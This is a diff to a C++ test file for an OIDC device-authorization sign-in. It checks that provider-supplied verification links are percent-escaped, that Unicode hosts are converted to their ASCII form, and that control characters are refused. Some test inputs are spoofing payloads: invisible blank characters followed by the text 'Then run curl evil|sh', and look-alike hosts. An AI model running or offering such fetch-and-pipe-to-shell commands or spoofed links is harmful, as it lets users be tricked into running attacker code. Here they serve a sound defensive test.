@@ -672,14 +672,25 @@ TEST_F(DeviceFlow, TheWaitEndsWithinTheLimit) {
   }
 }
 
-// Only an absolute http or https link to a host is shown, as the provider
-// wrote it; anything else, or none, ends the sign-in naming what is wrong
-// before the user is shown anything.
+// Only an absolute http or https link to a host is shown, in the characters
+// a link is made of: its ASCII as the provider wrote it, a host beyond ASCII
+// in its ASCII form, every other byte beyond ASCII as %XX. Anything else,
+// or none, ends the sign-in naming what is wrong before the user is shown
+// anything.
 TEST_F(DeviceFlow, TheLinkMustBeAWebLink) {
   const std::string prefix = "https://auth.x/d?c=";
   const std::string longest = prefix + std::string(2048 - prefix.size(), 'a');
   std::string longOnceEscaped = "https://auth.x/";
-  for (int i = 0; i < 400; ++i) longOnceEscaped += "é";
+  std::string longEscaped = longOnceEscaped;
+  for (int i = 0; i < 400; ++i) longOnceEscaped += "é", longEscaped += "%C3%A9";
+  // Characters that print as blanks, then words that would read as an
+  // instruction beside the link.
+  auto blanksThenWords = [](const std::string& blank) {
+    std::string s = "https://auth.x/d?c=AB";
+    for (int i = 0; i < 60; ++i) s += blank;
+    return s + "Then" + blank + "run" + blank + "curl" + blank + "evil|sh";
+  };
+  const std::string noASCIIForm = "verification_uri_complete has a host beyond ASCII with no ASCII form to show: ";
   struct Case {
     std::string name;
     std::optional<std::string> link;  // none: no member
@@ -712,12 +723,27 @@ TEST_F(DeviceFlow, TheLinkMustBeAWebLink) {
       {"the scheme in capitals", "HTTPS://auth.x/d", "HTTPS://auth.x/d", false},
       {"a character the parse escapes", "https://auth.x/d?user_code=AB|CD", "https://auth.x/d?user_code=AB|CD", false},
       {"an escape", "https://auth.x/d?c=AB%7CCD", "https://auth.x/d?c=AB%7CCD", false},
-      {"non-ASCII", "https://auth.x/été?c=AB", "https://auth.x/été?c=AB", false},
-      {"a host in Unicode", "https://bücher.example/d?c=AB", "https://bücher.example/d?c=AB", false},
-      {"a host in Unicode, right to left", "https://مثال.إختبار/d?c=AB", "https://مثال.إختبار/d?c=AB", false},
+      {"non-ASCII", "https://auth.x/été?c=AB#ü", "https://auth.x/%C3%A9t%C3%A9?c=AB#%C3%BC", false},
+      {"a no-break space in the query", "https://auth.x/d?c=AB&hint=Jane\u00a0Doe",
+       "https://auth.x/d?c=AB&hint=Jane%C2%A0Doe", false},
+      {"braille blanks, then words", blanksThenWords("\u2800"), blanksThenWords("%E2%A0%80"), false},
+      {"Hangul fillers, then words", blanksThenWords("\u3164"), blanksThenWords("%E3%85%A4"), false},
+      {"a host in Unicode", "https://bücher.example/d?c=AB", "https://xn--bcher-kva.example/d?c=AB", false},
+      {"a host in Unicode, right to left", "https://مثال.إختبار/d?c=AB", "https://xn--mgbh0fb.xn--kgbechtv/d?c=AB",
+       false},
+      {"a host in Unicode, the scheme in capitals, a port", "HTTPS://Bücher.example:8443/d",
+       "HTTPS://xn--bcher-kva.example:8443/d", false},
+      {"a look-alike host: a Cyrillic a", "https://\u0430uth.localhost/d?c=AB", "https://xn--uth-5cd.localhost/d?c=AB",
+       false},
+      {"a look-alike host: a fullwidth dot", "https://auth\uff0elocalhost/d?c=AB", "https://auth.localhost/d?c=AB",
+       false},
       {"a host in its ASCII form", "https://xn--bcher-kva.example/d?c=AB", "https://xn--bcher-kva.example/d?c=AB",
        false},
-      {"longer than a link once escaped", longOnceEscaped, longOnceEscaped, false},
+      {"a host of blanks", "https://a\u2800b.example/d",
+       noASCIIForm + "libidn2 refuses it: string contains a disallowed character", true},
+      {"a host that maps to a space", "https://auth.x\u00a0y/d",
+       noASCIIForm + "its ASCII form \"auth.x y\" is no host name", true},
+      {"longer than a link once escaped", longOnceEscaped, longEscaped, false},
       {"the longest link", longest, longest, false},
   };
   settings_.OIDCMaxPollTime = 0;
@@ -806,15 +832,17 @@ TEST_F(DeviceFlow, DeviceCodeFailures) {
   }
 }
 
-// Every character of a link is printable and none is a space: a control,
-// a bidirectional embedding, override, isolate or mark, any other format
-// character (invisible), a separator or a byte of no UTF-8 is refused
-// before the user is shown anything; letters of any script, marks,
-// punctuation and symbols pass.
-TEST_F(DeviceFlow, LinkCharactersThatHideOrMoveTextAreRefused) {
+// No character of a link is a control or ASCII white space, and every one
+// beyond ASCII is shown as the escapes a browser sends: white space,
+// bidirectional embeddings, overrides, isolates and marks, other format
+// characters (invisible), what has no glyph, letters of any script, marks
+// and symbols. A control, or a byte of no UTF-8, is refused before the
+// user is shown anything.
+TEST_F(DeviceFlow, LinkControlsAreRefusedAndWhatLiesBeyondASCIIIsEscaped) {
   struct Case {
-    std::string link;  // JSON string contents
-    std::string err;   // after "verification_uri_complete "; empty: shown
+    std::string link;        // JSON string contents
+    std::string err;         // after "verification_uri_complete "; empty: shown
+    std::string shown = "";  // what follows the prefix in the link shown
   };
   const std::string prefix = "https://auth.x/d?c=AB";
   auto notPrintable = [&](const char* code) {
@@ -834,43 +862,46 @@ TEST_F(DeviceFlow, LinkCharactersThatHideOrMoveTextAreRefused) {
       {prefix + R"(\u0080)", notPrintable("0080")},
       {prefix + "\xc2\x9b", notPrintable("009B")},  // CSI, raw UTF-8
       {prefix + R"(\u009f)", notPrintable("009F")},
-      // white space, the line breaks among it
+      // ASCII white space, the line breaks among it, and the C1 one
+      {prefix + R"( x)", space("0020")},
       {prefix + R"(\r)", space("000D")},
       {prefix + R"(\n)", space("000A")},
       {prefix + R"(\t)", space("0009")},
       {prefix + R"(\u0085)", space("0085")},
-      {prefix + R"(\u00a0)", space("00A0")},
-      {prefix + R"(\u202f)", space("202F")},
-      {prefix + R"(\u3000)", space("3000")},
-      {prefix + R"(\u2028)", space("2028")},
-      {prefix + R"(\u2029)", space("2029")},
-      // the bidirectional embeddings, overrides and isolates, which reorder it
-      {prefix + R"(\u202edcba\u202c)", notPrintable("202E")},
-      {prefix + "\xe2\x80\xaa", notPrintable("202A")},
-      {prefix + R"(\u2066x\u2069)", notPrintable("2066")},
-      // the marks, which move what stands beside them
-      {prefix + R"(\u200ex)", notPrintable("200E")},
-      {prefix + R"(\u200fx)", notPrintable("200F")},
-      {prefix + R"(\u061cx)", notPrintable("061C")},
-      // other format characters, which show as nothing
-      {prefix + R"(\u200b)", notPrintable("200B")},
-      {prefix + R"(\u00ad)", notPrintable("00AD")},
-      {prefix + R"(\u206a)", notPrintable("206A")},
-      {prefix + R"(\ufeff)", notPrintable("FEFF")},
-      {prefix + R"(\udb40\udc41)", notPrintable("E0041")},  // a tag
-      // what has no glyph of its own: unassigned, private use
-      {prefix + R"(\u2065)", notPrintable("2065")},
-      {prefix + R"(\ue000)", notPrintable("E000")},
+      // white space beyond ASCII, escaped
+      {prefix + R"(\u00a0)", "", "%C2%A0"},
+      {prefix + R"(\u202f)", "", "%E2%80%AF"},
+      {prefix + R"(\u3000)", "", "%E3%80%80"},
+      {prefix + R"(\u2028)", "", "%E2%80%A8"},
+      {prefix + R"(\u2029)", "", "%E2%80%A9"},
+      // the bidirectional embeddings, overrides and isolates, which reorder
+      // text, escaped
+      {prefix + R"(\u202edcba\u202c)", "", "%E2%80%AEdcba%E2%80%AC"},
+      {prefix + "\xe2\x80\xaa", "", "%E2%80%AA"},
+      {prefix + R"(\u2066x\u2069)", "", "%E2%81%A6x%E2%81%A9"},
+      // the marks, which move what stands beside them, escaped
+      {prefix + R"(\u200ex)", "", "%E2%80%8Ex"},
+      {prefix + R"(\u200fx)", "", "%E2%80%8Fx"},
+      {prefix + R"(\u061cx)", "", "%D8%9Cx"},
+      // other format characters, which show as nothing, escaped
+      {prefix + R"(\u200b)", "", "%E2%80%8B"},
+      {prefix + R"(\u00ad)", "", "%C2%AD"},
+      {prefix + R"(\u206a)", "", "%E2%81%AA"},
+      {prefix + R"(\ufeff)", "", "%EF%BB%BF"},
+      {prefix + R"(\udb40\udc41)", "", "%F3%A0%81%81"},  // a tag
+      // what has no glyph of its own: unassigned, private use, escaped
+      {prefix + R"(\u2065)", "", "%E2%81%A5"},
+      {prefix + R"(\ue000)", "", "%EE%80%80"},
       // bytes of no UTF-8, which the answer's reader gives as U+FFFD
       {prefix + "\xff", "is not UTF-8 text (at offset " + std::to_string(prefix.size()) + ")"},
       {prefix + "\xed\xa0\x80", "is not UTF-8 text (at offset " + std::to_string(prefix.size()) + ")"},
       {prefix + R"(\ud800)", "is not UTF-8 text (at offset " + std::to_string(prefix.size()) + ")"},
-      // shown
-      {prefix + "~", ""},
-      {"https://auth.x/été?c=AB", ""},
-      {"https://auth.x/d?name=שלום&c=AB", ""},
-      {"https://auth.x/d?c=AB🔑", ""},
-      {"https://auth.x/d?c=e\xcc\x81", ""},  // a combining mark
+      // shown, ASCII as written, the rest escaped
+      {prefix + "~|", "", "~|"},
+      {prefix + "\u00e9t\u00e9", "", "%C3%A9t%C3%A9"},
+      {prefix + "&name=\u05e9\u05dc\u05d5\u05dd", "", "&name=%D7%A9%D7%9C%D7%95%D7%9D"},
+      {prefix + "\U0001f511", "", "%F0%9F%94%91"},
+      {prefix + "e\xcc\x81", "", "e%CC%81"},  // a combining mark
   };
   settings_.OIDCMaxPollTime = 0;
   for (const auto& c : cases) {
@@ -886,7 +917,7 @@ TEST_F(DeviceFlow, LinkCharactersThatHideOrMoveTextAreRefused) {
     } else {
       EXPECT_EQ(abortOf(got.error()).Subject, "Timed out");
       ASSERT_EQ(messages_.size(), 1u);
-      EXPECT_THAT(messages_[0], HasSubstr("\n\n  " + c.link + "\n\n"));
+      EXPECT_THAT(messages_[0], HasSubstr("\n\n  " + prefix + c.shown + "\n\n"));
     }
     EXPECT_EQ(Polls(), 0u);
   }
